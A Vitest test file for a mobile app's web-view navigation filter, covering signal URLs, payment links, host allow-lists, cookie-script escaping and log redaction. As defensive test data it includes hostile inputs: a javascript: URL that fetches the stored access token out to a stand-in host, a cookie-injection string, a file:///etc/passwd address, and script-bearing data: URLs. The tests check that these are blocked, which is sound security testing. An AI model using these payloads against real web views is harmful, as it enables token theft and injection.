import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { LogUtils } from '../../../common/utils/log_utils';
import { RecordingLogSink } from '../../../testing/recording_log_sink';
import { isLoadableWebAddress, isOnHosts, makerWebHosts, urlForLog } from './web_hosts';
import { cleanTitle, cookieScript, handleNavigation, parseShareClick } from './web_signals';
import type { WebSignalTarget } from './web_signals';

// In Node the page base is http://localhost/, so the default hosts ("/stand/web/") are http://localhost/stand/web/.
const MAKER = 'http://localhost/stand/web/mobileServiceOrder/?warrantyRepairOrderCode=BW1';

/**
 * Each callback appends one line to the shared array, so a single toEqual checks which actions
 * ran, their arguments, their order and that there were no others.
 */
function recorder() {
  const calls: string[] = [];
  const target: WebSignalTarget = {
    launchURL: (u) => calls.push(`launch ${u}`),
    share: (title, content, link, img) => calls.push(`share ${title}|${content}|${link}|${img}`),
    orderDone: () => calls.push('done'),
    hideCancel: () => calls.push('hide'),
    paid: () => calls.push('paid'),
  };
  return { calls, target };
}

let logs: RecordingLogSink;
beforeEach(() => {
  logs = new RecordingLogSink();
  LogUtils.setEnable();
  LogUtils.setSink(logs);
});
afterEach(() => LogUtils.reset());

describe('navigation filter', () => {
  // Signals are found by searching the whole address, so one address can run several:
  // hideCancel/modifyState gives "hide" and then "paid", in the order runSignals tests them. The
  // state is matched by digit, not by value: "28", "12" and "8" contain a 2 or an 8 and count as
  // paid, while "1" does not. A share opens for style 0 or 2 and needs "url=".
  it.each([
    ['torviaction://hideCancel/modifyState?paymentStatus=28', ['hide', 'paid']],
    ['torviaction://modifyState?paymentStatus=12', ['paid']],
    ['torviaction://modifyState?paymentStatus=8', ['paid']],
    ['torviaction://modifyState?paymentStatus=1', []],
    ['torviaction://modifyState', []],
    ['torviaction://warrantyRepairOrderCode?warrantyRepairOrderCode=BW1', ['done']],
    ['torviaction://shareClick?title=T&content=C&imgPath=i.png&shareStyle=1&url=https://a/b', []],
    [
      'torviaction://shareClick?title=%E5%88%86&content=C&imgPath=i.png&shareStyle=2&url=https://a/b?x=1&y=2',
      ['share 分|C|https://a/b?x=1&y=2|i.png'],
    ],
    ['torviaction://shareClick?shareStyle=0&url=https://a/?u=1url=https://b/', ['share ||https://a/?u=1|']],
    ['torviaction://shareClick?shareStyle=0', []],
  ])('from a maker page %s runs %j and is not loaded', (url, expected) => {
    const { calls, target } = recorder();
    expect(handleNavigation(url, MAKER, target)).toBe(false);
    expect(calls).toEqual(expected);
  });

  // The cases vary the parts that isOnHosts compares. "/stand/webx/" fails because the host path
  // is matched with its closing slash, and "localhost.evil.example" fails because origins are
  // compared whole, not by their beginning.
  it.each([
    'http://localhost/stand/ext/test/signals.html',
    'http://localhost/stand/webx/page.html',
    'http://localhost:8080/stand/web/page.html',
    'http://localhost.evil.example/stand/web/page.html',
    'https://localhost/stand/web/page.html',
    '',
  ])('ignores signals from %j', (from) => {
    const { calls, target } = recorder();
    // The address names two signals, so an empty call list shows that neither got through.
    expect(handleNavigation('torviaction://warrantyRepairOrderCode/hideCancel', from, target)).toBe(false);
    expect(calls).toEqual([]);
  });

  it('hands payment links to the system from any page and does not load them', () => {
    const { calls, target } = recorder();
    expect(handleNavigation('weixin://wap/pay?prepayid=9', 'https://pay.example/', target)).toBe(false);
    expect(handleNavigation('alipays://platformapi/startapp?a=1', '', target)).toBe(false);
    expect(calls).toEqual([
      'launch weixin://wap/pay?prepayid=9',
      'launch alipays://platformapi/startapp?a=1',
    ]);
  });

  it('a payment link the browser already handed to the system is not opened twice; a refused one is tried', () => {
    const { calls, target } = recorder();
    handleNavigation('weixin://wap/pay?prepayid=9', 'https://pay.example/', target, true);
    // Only true suppresses the launch; false, or leaving the argument out as the test above does,
    // still calls launchURL.
    handleNavigation('alipays://platformapi/startapp?a=1', 'https://pay.example/', target, false);
    expect(calls).toEqual(['launch alipays://platformapi/startapp?a=1']);
  });

  it('loads web addresses and stops other schemes', () => {
    const { calls, target } = recorder();
    expect(handleNavigation('https://example.com/a?b=1', MAKER, target)).toBe(true);
    // "tel:" is neither a payment link nor a signal, so it falls through to isWebAddress, which
    // refuses a scheme outside http, https, about, blob and data.
    expect(handleNavigation('tel:10086', MAKER, target)).toBe(false);
    expect(calls).toEqual([]);
  });

  it('writes no query parameter, link or token to the log', () => {
    const { target } = recorder();
    // Each secret takes a different way to the log: a plain address, a signal whose parameter
    // names alone are logged, a share link that is itself logged, and a state signal.
    handleNavigation('https://example.com/page?token=SECRET1', MAKER, target);
    handleNavigation('torviaction://warrantyRepairOrderCode?warrantyRepairOrderCode=SECRET2', MAKER, target);
    handleNavigation('torviaction://shareClick?shareStyle=0&url=https://a/?t=SECRET3', MAKER, target);
    handleNavigation('torviaction://modifyState?paymentStatus=2&sign=SECRET4', MAKER, target);
    // An empty log would satisfy the next check without proving anything, so some output is
    // required first.
    expect(logs.lines.length).toBeGreaterThan(0);
    expect(logs.lines.join('\n')).not.toMatch(/SECRET/);
  });
});

describe('page scripts', () => {
  function runCookie(token: string): string {
    const doc = { cookie: '' };
    // The parameter named document hides the global one, so the script writes to this plain object
    // and the exact string it assigned can be read back, without a real cookie store parsing it.
    new Function('document', cookieScript(token))(doc);
    return doc.cookie;
  }

  // Quotes, backslashes, semicolons, spaces and non-ASCII characters are percent-encoded; the
  // apostrophe, "=", "/", "<" and ">" stay. So "a"b" becomes a%22b, and U+2028 becomes its three
  // UTF-8 bytes, %E2%80%A8.
  it.each([
    ['3f9a0c', 'VPHUMJG=3f9a0c'],
    ['', 'VPHUMJG='],
    ["a'; document.title='x'; '", "VPHUMJG=a'%3B%20document.title='x'%3B%20'"],
    ['a"b\\c;path=/;domain=evil', 'VPHUMJG=a%22b%5Cc%3Bpath=/%3Bdomain=evil'],
    ['x</script>\u2028', 'VPHUMJG=x</script>%E2%80%A8'],
  ])('the cookie script sets the token %j as one literal value', (token, cookie) => {
    expect(runCookie(token)).toBe(cookie);
  });

  it('drops double quotes from the title', () => {
    expect(cleanTitle('"信号 "测试" 页"')).toBe('信号 测试 页');
  });

  it('takes the share link raw, up to a second "url="', () => {
    // The link is cut from the raw query: "%20" is not decoded, and "&z=1" stays part of the link
    // instead of becoming a parameter of the signal.
    expect(parseShareClick('torviaction://shareClick?url=https://a/?q=%20&z=1')?.link).toBe(
      'https://a/?q=%20&z=1',
    );
  });
});

describe('hosts', () => {
  // For the host path /app/, "/app" is accepted as the directory itself, while "/apple" is refused
  // because it does not start with "/app/".
  it.each([
    ['https://h5.example.com/app/x?y=1', true],
    ['https://h5.example.com/app', true],
    ['https://h5.example.com/apple', false],
    ['https://h5.example.com.evil.net/app/x', false],
    ['http://h5.example.com/app/x', false],
    ['javascript:alert(1)', false],
  ])('%s on https://h5.example.com/app/ is %s', (url, on) => {
    expect(isOnHosts(url, ['https://h5.example.com/app/'])).toBe(on);
  });

  // HTTPS loads from anywhere, but plain HTTP must be on a configured host; a relative host
  // setting takes its origin from the base passed below. The capitals case works because the
  // address is trimmed and URL parsing lowercases the scheme.
  it.each([
    ['an HTTPS page anywhere', 'https://pay.example/checkout', true],
    ['plain HTTP on a configured host', `${makerWebHosts()[0]}page.html`, true],
    ['plain HTTP elsewhere', 'http://evil.example/page.html', false],
    ['script', 'javascript:fetch("//x?"+localStorage.getItem("nalbo.accessToken"))', false],
    ['script in capitals behind blanks', '  JavaScript:alert(1)', false],
    ['a data page', 'data:text/html,<script>alert(1)</script>', false],
    ['a local file', 'file:///etc/passwd', false],
    ['a blob', 'blob:http://127.0.0.1:5173/0b3c', false],
    ['a payment scheme', 'weixin://wap/pay?x=1', false],
  ])('the web page screen loads %s: %s', (_name, url, loads) => {
    expect(isLoadableWebAddress(url, 'http://127.0.0.1:5173/')).toBe(loads);
  });

  it('writes addresses without query, fragment or user info', () => {
    // The user info is removed separately, as everything up to an "@" that comes before the first
    // slash.
    expect(urlForLog('https://u:p@h.example/a/b?token=1#x')).toBe('https://h.example/a/b');
    expect(urlForLog('torviaction://hideCancel?x=1')).toBe('torviaction://hideCancel');
  });
});
